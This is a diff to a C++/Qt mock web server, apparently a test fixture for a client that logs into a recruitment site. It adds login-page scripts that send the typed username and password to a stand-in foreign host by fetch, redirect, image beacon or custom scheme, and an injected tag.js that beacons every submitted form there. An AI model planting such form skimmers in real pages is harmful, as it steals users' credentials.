@@ -224,10 +224,78 @@ QString StandInSite::withCommonScript(const QString &title, const QString &body)
         .arg(title, m_commonScript ? memberScript() : QString(), body);
 }
 
+QString StandInSite::loginScript(LoginScript script, const QString &elsewhere)
+{
+    const QString fields = QStringLiteral("var u = document.getElementById('u').value, "
+                                          "p = document.getElementById('p').value;");
+    const QString onSubmit = QStringLiteral(
+        "<script>var ELSEWHERE = '%1';\ndocument.getElementById('form1').addEventListener('submit', function (e) {\n%2\n%3\n});</script>");
+    const auto handler = [&](const QString &body) { return onSubmit.arg(elsewhere, fields, body); };
+    switch (script) {
+    case LoginScript::None:
+        return {};
+    case LoginScript::FetchToSite:
+    case LoginScript::FetchInPlace:
+        return handler(QStringLiteral(
+                           "e.preventDefault();\n"
+                           "fetch('/cLogin.aspx', { method: 'POST', body: new URLSearchParams(new FormData(this)) })\n"
+                           "  .then(function (r) { if (r.url.indexOf('cLogin') < 0) location.href = r.url; else %1; });")
+                .arg(script == LoginScript::FetchToSite
+                        ? QStringLiteral("location.href = '/cLogin.aspx'")
+                        : QStringLiteral("document.body.insertAdjacentHTML('beforeend', '<p>用户名或密码错误</p>')")));
+    case LoginScript::FetchElsewhere:
+        return handler(QStringLiteral("e.preventDefault();\n"
+                                      "fetch(ELSEWHERE + '/collect', { method: 'POST', mode: 'no-cors', "
+                                      "body: JSON.stringify({ u: u, p: p }) });"));
+    case LoginScript::NavigateElsewhere:
+        return handler(QStringLiteral("e.preventDefault();\nlocation.href = ELSEWHERE + '/collect?u=' + "
+                                      "encodeURIComponent(u) + '&p=' + encodeURIComponent(p);"));
+    case LoginScript::PictureElsewhere:
+        return handler(QStringLiteral("new Image().src = ELSEWHERE + '/collect?u=' + encodeURIComponent(u) + '&p=' + "
+                                      "encodeURIComponent(p);"));
+    case LoginScript::ExternalScheme:
+        return handler(QStringLiteral("e.preventDefault();\nlocation.href = 'kestrova-ext://login?u=' + "
+                                      "encodeURIComponent(u) + '&p=' + encodeURIComponent(p);"));
+    case LoginScript::TagElsewhere:
+        return QStringLiteral("<script src=\"%1/tag.js\"></script>").arg(elsewhere);
+    case LoginScript::CaptchaElsewhere:
+        return QStringLiteral("<script src=\"%1/captcha.js\"></script>").arg(elsewhere);
+    }
+    return {};
+}
+
 void StandInSite::installRecruitmentSite(const QString &user, const QString &password)
 {
     m_user = user;
     m_password = password;
+    m_accounts = { { user, password } };
+    m_loginScript = LoginScript::None;
+    m_memberExtra.clear();
+    const QString elsewhere = url(Foreign, QString()).toString();
+    route(Foreign, QStringLiteral("/lib.js"), [](const Request &) {
+        Response r = Response::html(QStringLiteral("window.libLoaded = true;"));
+        r.contentType = "text/javascript";
+        return r;
+    });
+    route(Foreign, QStringLiteral("/collect"), [](const Request &) { return Response::html(QStringLiteral("ok")); });
+    route(Foreign, QStringLiteral("/captcha/check"), [](const Request &) { return Response::html(QStringLiteral("ok")); });
+    route(Foreign, QStringLiteral("/tag.js"), [elsewhere](const Request &) {
+        Response r = Response::html(QStringLiteral(
+            "document.addEventListener('submit', function (e) {\n"
+            "  navigator.sendBeacon('%1/collect', new URLSearchParams(new FormData(e.target)));\n"
+            "}, true);").arg(elsewhere));
+        r.contentType = "text/javascript";
+        return r;
+    });
+    route(Foreign, QStringLiteral("/captcha.js"), [elsewhere](const Request &) {
+        Response r = Response::html(QStringLiteral(
+            "(function () { var asked = 0; var t = setInterval(function () {\n"
+            "  var p = document.getElementById('p');\n"
+            "  if (p && p.value && asked < 3) { ++asked; fetch('%1/captcha/check?n=' + asked, { mode: 'no-cors' }); }\n"
+            "}, 200); })();").arg(elsewhere));
+        r.contentType = "text/javascript";
+        return r;
+    });
     const QString hang = QStringLiteral("<img src=\"/hang.gif\" alt=\"\">");
     route(Hr, QStringLiteral("/hang.gif"), [](const Request &) {
         Response never;
@@ -249,6 +317,7 @@ void StandInSite::installRecruitmentSite(const QString &user, const QString &pas
                     QStringLiteral("<p>验证码 <b id=\"code\">%1</b></p><input name=\"v\" id=\"v\" required></form>")
                         .arg(m_captcha));
             return Response::html(QStringLiteral("<html><head><title>login</title></head><body>") + form
+                + loginScript(m_loginScript, url(Foreign, QString()).toString())
                 + (m_loginBanner ? QStringLiteral("<iframe src=\"/Login/banner.aspx\"></iframe>") : QString())
                 + (m_hanging == Hanging::LoginPage ? hang : QString()) + QStringLiteral("</body></html>"));
         }
@@ -257,7 +326,8 @@ void StandInSite::installRecruitmentSite(const QString &user, const QString &pas
         login.password = r.form.value(QStringLiteral("p"));
         login.hadUserField = r.form.contains(QStringLiteral("u"));
         login.clicked = r.form.contains(QStringLiteral("ImageButton1.x"));
-        login.accepted = login.hadUserField && login.user == m_user && login.password == m_password
+        login.accepted = login.hadUserField && m_accounts.contains(login.user)
+            && login.password == m_accounts.value(login.user)
             && (m_captcha.isEmpty() || r.form.value(QStringLiteral("v")) == m_captcha);
         {
             const QMutexLocker lock(&m_recordsLock);
@@ -298,7 +368,7 @@ void StandInSite::installRecruitmentSite(const QString &user, const QString &pas
         if (r.sessionUser.isEmpty())
             return Response::redirect(QStringLiteral("/cLogin.aspx?ReturnUrl=%2fmember%2fDefault.aspx"));
         return Response::html(QStringLiteral("<html><head><title>member</title>") + memberScript(m_refreshThrows)
-            + QStringLiteral("</head><body><p>member page</p>") + (m_hanging == Hanging::MemberPage ? hang : QString())
+            + m_memberExtra + QStringLiteral("</head><body><p>member page</p>") + (m_hanging == Hanging::MemberPage ? hang : QString())
             + QStringLiteral("</body></html>"));
     });
     page(Hr, QStringLiteral("/Login/banner.aspx"), QStringLiteral("<html><body>公告</body></html>"));
@@ -350,6 +420,15 @@ void StandInSite::installRecruitmentSite(const QString &user, const QString &pas
             Response trouble = Response::html(QStringLiteral("<html><body><h1>Server Error</h1></body></html>"));
             trouble.status = 500;
             return trouble;
+        }
+        case RefreshAnswer::QuotesPassword: {
+            Response quoted;
+            quoted.contentType = "text/html; charset=utf-8";
+            quoted.body = (QStringLiteral("<p>刷新成功，口令 ") + m_password + QStringLiteral(" 与 ")
+                + QString::fromLatin1(QUrl::toPercentEncoding(m_password)) + QStringLiteral(" 与 ")
+                + m_password.toHtmlEscaped() + QStringLiteral(" 已收到</p>"))
+                              .toUtf8();
+            return quoted;
         }
         case RefreshAnswer::Slow: {
             Response slow = answered();
@@ -429,6 +508,7 @@ void StandInSite::serve(Host host, QTcpSocket *socket, const QByteArray &head, c
     const auto session = m_sessions.constFind(request.sessionId);
     if (session != m_sessions.constEnd() && session->state == SessionState::LoggedIn)
         request.sessionUser = session->user;
+    request.body = body;
     if (request.headers.value("content-type").startsWith("application/x-www-form-urlencoded"))
         request.form = parseForm(body);
     {
